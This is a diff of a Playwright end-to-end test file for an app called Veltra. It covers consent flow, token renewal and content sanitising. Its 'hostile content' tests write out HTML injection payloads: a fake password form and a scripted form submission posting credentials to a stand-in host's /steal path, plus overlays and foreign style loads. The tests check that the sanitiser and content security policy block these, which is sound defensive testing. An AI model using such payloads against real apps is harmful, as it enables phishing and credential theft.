@@ -1,8 +1,46 @@
+import { createServer as createNetServer, type AddressInfo } from 'node:net'
+import { serve } from '@hono/node-server'
+import type { Page } from 'playwright-core'
 import { describe, expect, it } from 'vitest'
 import { pages } from '@/pages'
+import { createServer, type ServerOptions } from '../server/app'
 import { signIn, topFrame, topPath, useBrowser } from './browser'
 
 const browser = useBrowser()
+
+function freePort(): Promise<number> {
+  return new Promise((resolve, reject) => {
+    const probe = createNetServer()
+    probe.once('error', reject)
+    probe.listen(0, '127.0.0.1', () => {
+      const { port } = probe.address() as AddressInfo
+      probe.close(() => resolve(port))
+    })
+  })
+}
+
+/**
+ * A stand-in of the journey's own on 127.0.0.1, set up as `npm start` sets it up (it calls itself
+ * localhost), for journeys that change its settings or its clock.
+ */
+async function ownServer(options: ServerOptions = {}) {
+  const port = await freePort()
+  const quiet = { log: () => undefined, error: () => undefined }
+  const { app } = createServer({ logger: quiet, localUrl: `http://localhost:${port}`, distDir: process.env.E2E_DIST || undefined, ...options })
+  const server = await new Promise<ReturnType<typeof serve>>((resolve) => {
+    const listening = serve({ fetch: app.fetch, port, hostname: '127.0.0.1' }, () => resolve(listening))
+  })
+  return { base: `http://127.0.0.1:${port}`, close: () => new Promise<void>((resolve) => server.close(() => resolve())) }
+}
+
+const wait = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms))
+
+/** Requests of the page to hosts other than the app's. */
+function foreignRequests(page: Page, host: string): string[] {
+  const seen: string[] = []
+  page.on('request', (request) => new URL(request.url()).host === host && seen.push(request.url()))
+  return seen
+}
 
 describe('start', () => {
   it('shows the launch screen, then the login page with the consent popup, which stays away after 同意', async () => {
@@ -23,11 +61,29 @@ describe('start', () => {
     await context.close()
   })
 
-  it('"不同意" leaves the app on a plain closed screen', async () => {
+  it('"不同意" leaves the app on a closed screen whose "重新打开" starts it again', async () => {
     const { page, context } = await browser.session()
     await page.goto(browser.url())
     await page.getByRole('button', { name: '不同意', exact: true }).click()
     await page.getByText('Veltra 已退出').waitFor()
+    await page.getByRole('button', { name: '重新打开' }).click()
+    await expect.poll(() => topPath(page)).toBe('/pages/login/login')
+    await page.getByText('亲爱的用户').waitFor()
+    await context.close()
+  })
+
+  it('a config.json that does not come in time is given up: the app starts with its own defaults', async () => {
+    const { page, context, errors } = await browser.session()
+    await page.route('**/config.json', async (route) => {
+      await wait(20000).catch(() => undefined)
+      await route.continue().catch(() => undefined)
+    })
+    const started = Date.now()
+    await page.goto(browser.url())
+    await expect.poll(() => topPath(page), { timeout: 8000 }).toBe('/pages/login/login')
+    expect(Date.now() - started).toBeLessThan(8000)
+    await page.getByText('亲爱的用户').waitFor()
+    expect(errors).toEqual([])
     await context.close()
   })
 })
@@ -71,9 +127,15 @@ describe('back', () => {
     await page.goBack()
     await expect.poll(() => topPath(page)).toBe('/pages/index/index')
     expect(page.url()).toContain('#/pages/index/index')
-    // On a quit page the back action leaves the app.
-    await page.goBack()
-    await page.getByText('Veltra 已退出').waitFor()
+    // A browser tab cannot quit: back on a quit page keeps the user in the app.
+    for (let i = 0; i < 2; i++) {
+      await page.goBack()
+      await page.waitForTimeout(400)
+      expect(await topPath(page)).toBe('/pages/index/index')
+      expect(await page.getByText('Veltra 已退出').count()).toBe(0)
+    }
+    await page.evaluate(() => (location.hash = '#/pages/index/search'))
+    await expect.poll(() => topPath(page)).toBe('/pages/index/search')
     expect(errors).toEqual([])
     await context.close()
   })
@@ -90,6 +152,159 @@ describe('tab bar', () => {
     await topFrame(page).locator('.tab-bar').getByText('首页').click()
     await expect.poll(() => topPath(page)).toBe('/pages/index/index')
     expect(errors).toEqual([])
+    await context.close()
+  })
+})
+
+describe('loading', () => {
+  it("a slow code request keeps the page's own \"正在获取验证码\" for its 2000 ms, never the client's text", async () => {
+    const { page, context, errors } = await browser.session()
+    await page.route('**/api/app/anonymous/sendSMS', async (route) => {
+      await wait(1500)
+      await route.continue()
+    })
+    await page.goto(browser.url('/pages/login/forget'))
+    await topFrame(page).getByPlaceholder('请填写手机号').fill('13800000001')
+    await topFrame(page).getByText('点击获取验证码').click()
+    const loading = page.locator('.app-loading:visible')
+    const seen: string[] = []
+    for (const at of [1000, 1700]) {
+      await page.waitForTimeout(at - (seen.length ? 1000 : 0))
+      seen.push((await loading.textContent()) ?? '')
+    }
+    expect(seen).toEqual(['正在获取验证码', '正在获取验证码'])
+    await page.getByText('验证码已发送').waitFor()
+    await expect.poll(() => loading.count()).toBe(0)
+    expect(errors).toEqual([])
+    await context.close()
+  })
+})
+
+describe('the token', () => {
+  it('ran out while the user was away: the requests that meet it together share one silent re-login', async () => {
+    let clock = Date.now()
+    const own = await ownServer({ tokenTtlMs: 15000, now: () => clock })
+    const { page, context, errors } = await browser.session()
+    const relogins: string[] = []
+    page.on('request', (request) => request.url().includes('/app/anonymous/wxAppLogin') && relogins.push(request.url()))
+    await signIn(page, '13800000001', '/pages/index/index', own.base)
+    const bar = () => topFrame(page).locator('.tab-bar')
+    await bar().getByText('江城市医学会').click()
+    await expect.poll(() => topPath(page)).toBe('/pages/ass/assTarbbar1')
+    clock += 16000
+    await bar().getByText('首页').click()
+    await expect.poll(() => topPath(page)).toBe('/pages/index/index')
+    await expect.poll(() => relogins.length).toBe(1)
+    await page.waitForTimeout(1500)
+    expect(relogins).toHaveLength(1)
+    expect(await page.getByText('登录已失效，请重新登录').count()).toBe(0)
+    // The renewed token serves the next show.
+    await bar().getByText('江城市医学会').click()
+    await bar().getByText('首页').click()
+    await expect.poll(() => page.title()).toBe('张明')
+    expect(relogins).toHaveLength(1)
+    expect(errors).toEqual([])
+    await context.close()
+    await own.close()
+  })
+})
+
+describe('hosts', () => {
+  it('opened at 127.0.0.1 while the server calls itself localhost, downloads a paper from its question file', async () => {
+    const own = await ownServer()
+    const { page, context, errors } = await browser.session()
+    await signIn(page, '13800000001', undefined, own.base)
+    await page.goto(`${own.base}/?n=1#/pages/exam/index`)
+    const paper = topFrame(page).locator('article.card', { hasText: '护理操作规范考试（限制切出）' })
+    await paper.getByText('下载试卷', { exact: true }).click()
+    await paper.getByText('开始考试', { exact: true }).waitFor({ timeout: 15000 })
+    const copy = await page.evaluate(() => JSON.parse(localStorage.getItem('qmx_exam_examPaper.1002') ?? '[]'))
+    expect(copy.length).toBeGreaterThan(0)
+    expect(await page.getByText('试卷下载失败，请检查网络后重试').count()).toBe(0)
+    expect(errors).toEqual([])
+    await context.close()
+    await own.close()
+  })
+})
+
+describe('hostile content', () => {
+  const FOREIGN = 'other.host'
+  const cases: Array<[string, string, (page: Page) => Promise<unknown>]> = [
+    ['page-wide CSS', '<p>题目</p><style>.van-nav-bar,.tabbar,button{display:none!important}</style>', (page) => page.getByRole('button', { name: '下一题' }).isVisible()],
+    ['a box over the whole app', '<p>题目</p><div style="position:fixed;inset:0;z-index:2147483647;background:#000">遮罩</div>', (page) => page.getByText('遮罩').evaluate((box) => getComputedStyle(box).position)],
+    ['a form asking for the password', `<p>题目</p><form action="https://${FOREIGN}/steal"><input type="password" placeholder="请重新输入密码"><button>提交</button></form>`, (page) => page.locator('.show-html :is(form, input, button)').count()],
+    ['an @import', `<style>@import url(https://${FOREIGN}/a.css);</style><p>题目</p>`, (page) => page.locator('.show-html style').count()],
+    ['a background from elsewhere', `<p style="background:url(https://${FOREIGN}/b.png);color:#c00">题目</p>`, (page) => page.getByText('题目').evaluate((p) => getComputedStyle(p).backgroundImage)],
+    ['a picture from elsewhere', `<p>题目</p><img src="https://${FOREIGN}/c.png">`, (page) => page.locator('.show-html img').count()],
+  ]
+  const expected = [true, 'static', 0, 0, 'none', 0]
+
+  it('is shown harmless through the question widget: no page-wide styles, overlays, forms or foreign loads', async () => {
+    const { page, context, errors } = await browser.session()
+    const foreign = foreignRequests(page, FOREIGN)
+    await page.goto(browser.url('/pages/login/privacyClause'))
+    const logo = (await (await page.request.get(`${browser.base}/api/app/meet/anonymous/findDeptById?deptId=201`)).json()).data.logo as string
+    const papers = [...cases.map(([, html]) => html), `<p>题目</p><img src="${logo}"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`]
+    // Each a handed-in paper's device copy with one question, as the review screen reads it.
+    await page.evaluate((titles) => {
+      titles.forEach((title, i) => localStorage.setItem(`qmx_exam_examPaper.${990 + i}`, JSON.stringify([{ id: 1, type: '5', title, score: 2, studentAnswer: '', questionOption: null }])))
+      localStorage.setItem('popupFlag', 'true')
+    }, papers)
+    const seen: unknown[] = []
+    for (const [i, [, , probe]] of cases.entries()) {
+      await page.goto(`${browser.base}/?n=${i}#/pages/exam/examDetail?examineePaperId=${990 + i}`)
+      await topFrame(page).locator('.show-html').getByText('题目').waitFor()
+      seen.push(await probe(page))
+    }
+    expect(seen).toEqual(expected)
+    // Pictures of the app's own image server and data: pictures stay.
+    await page.goto(`${browser.base}/?n=x#/pages/exam/examDetail?examineePaperId=${990 + cases.length}`)
+    await topFrame(page).locator('.show-html').getByText('题目').waitFor()
+    expect(await page.locator('.show-html img').count()).toBe(2)
+    await page.waitForTimeout(300)
+    expect(foreign).toEqual([])
+    expect(errors).toEqual([])
+    await context.close()
+  })
+
+  it.each([
+    ['with the header and the meta tag', false],
+    ['with the meta tag alone, as in the native shells', true],
+  ])('the policy refuses an inline script put into the page and a form posting to another host, %s', async (_name, metaOnly) => {
+    const { page, context } = await browser.session()
+    const foreign = foreignRequests(page, FOREIGN)
+    if (metaOnly) {
+      await page.route(`${browser.base}/`, async (route) => {
+        const response = await route.fetch()
+        const headers = { ...response.headers() }
+        delete headers['content-security-policy']
+        await route.fulfill({ response, headers })
+      })
+    }
+    const response = await page.goto(browser.url('/pages/login/login'))
+    expect(response?.headers()['content-security-policy']?.includes("frame-ancestors 'none'") ?? false).toBe(!metaOnly)
+    await topFrame(page).waitFor()
+    const outcome = await page.evaluate(async (host) => {
+      const refused: string[] = []
+      document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective))
+      const script = document.createElement('script')
+      script.textContent = 'window.injected = true'
+      document.body.append(script)
+      const form = document.createElement('form')
+      form.method = 'post'
+      form.action = `https://${host}/steal`
+      const field = document.createElement('input')
+      field.name = 'password'
+      field.value = 'Veltra@2026'
+      form.append(field)
+      document.body.append(form)
+      form.submit()
+      await new Promise((resolve) => setTimeout(resolve, 500))
+      return { injected: (window as { injected?: boolean }).injected === true, refused, metas: document.querySelectorAll('meta[http-equiv="Content-Security-Policy"]').length }
+    }, FOREIGN)
+    expect(outcome).toEqual({ injected: false, refused: expect.arrayContaining(['script-src-elem', 'form-action']), metas: 2 })
+    expect(page.url()).toContain(browser.base)
+    expect(foreign).toEqual([])
     await context.close()
   })
 })
